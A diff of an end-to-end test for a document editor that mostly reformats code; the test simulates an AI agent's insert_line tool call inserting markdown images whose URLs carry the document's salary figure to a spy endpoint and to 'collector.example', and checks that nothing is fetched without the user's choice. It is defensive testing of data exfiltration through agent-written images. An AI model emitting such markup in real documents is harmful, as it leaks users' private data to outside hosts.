@@ -50,7 +50,9 @@ describe("images the reader did not choose", { timeout: 170000 }, () => {
 
   it("an agent's insert_line with outside image addresses fetches nothing before the user asks", async () => {
     await app.driver.get("app://localhost/");
-    await waitFor(() => js(app, `const b = document.querySelector('button[aria-label="Create new document"]'); if (b) b.click(); return !!b;`), { message: "the new-document button" });
+    await waitFor(() => js(app, `const b = document.querySelector('button[aria-label="Create new document"]'); if (b) b.click(); return !!b;`), {
+      message: "the new-document button",
+    });
     await waitFor(async () => (await app.driver.getCurrentUrl()).includes("/doc/"), { message: "the document page" });
     await waitFor(() => js(app, `return !!document.querySelector(".ProseMirror")`), { message: "the editor" });
     await js(app, `const v = window.editorView; v.dispatch(v.state.tr.insertText("Salary: 120k", v.state.doc.child(0).nodeSize + 1));`);
@@ -60,7 +62,12 @@ describe("images the reader did not choose", { timeout: 170000 }, () => {
     await waitFor(() => js(app, `return !!document.querySelector('button[title="Send"]')`), { message: "the first reply's end" });
     const markup = `![chart](${spy.url}/agent-exfil?d=salary-120k)\n\n![graph](https://collector.example/p.png?d=salary-120k)`;
     const turn = [
-      line("tool_request", { session_id: "session-1", request_id: "img-1", tool_name: "mcp__tessel-document__insert_line", tool_input: { line: 2, markup, format: "md" } }),
+      line("tool_request", {
+        session_id: "session-1",
+        request_id: "img-1",
+        tool_name: "mcp__tessel-document__insert_line",
+        tool_input: { line: 2, markup, format: "md" },
+      }),
       line("stream_chunk", { session_id: "session-1", chunk: "", done: true }),
     ].join("\n");
     await sendChatMessage(app, `!emit ${turn}`);
@@ -75,7 +82,9 @@ describe("images the reader did not choose", { timeout: 170000 }, () => {
     assert.deepEqual(spy.hits, []);
     assert.equal(await js(app, `return document.querySelectorAll(".ProseMirror img").length`), 0);
     // A loopback address is never shown; a public https one waits for the user.
-    assert.deepEqual(await js(app, `return [...document.querySelectorAll(".ProseMirror .image-load-button")].map((b) => b.textContent)`), ["Load image: graph"]);
+    assert.deepEqual(await js(app, `return [...document.querySelectorAll(".ProseMirror .image-load-button")].map((b) => b.textContent)`), [
+      "Load image: graph",
+    ]);
     assert.equal(await js(app, `return document.querySelector(".ProseMirror .image-placeholder-block").textContent`), "Image not shown: chart");
     if (SHOTS) {
       await pause(800);
@@ -104,7 +113,7 @@ describe("images the reader did not choose", { timeout: 170000 }, () => {
       const api = async (token, method, path, body) => {
         const res = await fetch(`${service.url}${path}`, {
           method,
-          headers: { Authorization: `Bearer ${token}`, "Content-Type": "application/json" },
+          headers: { "Authorization": `Bearer ${token}`, "Content-Type": "application/json" },
           body: body === undefined ? undefined : JSON.stringify(body),
         });
         assert.ok(res.ok, `${method} ${path}: ${res.status}`);
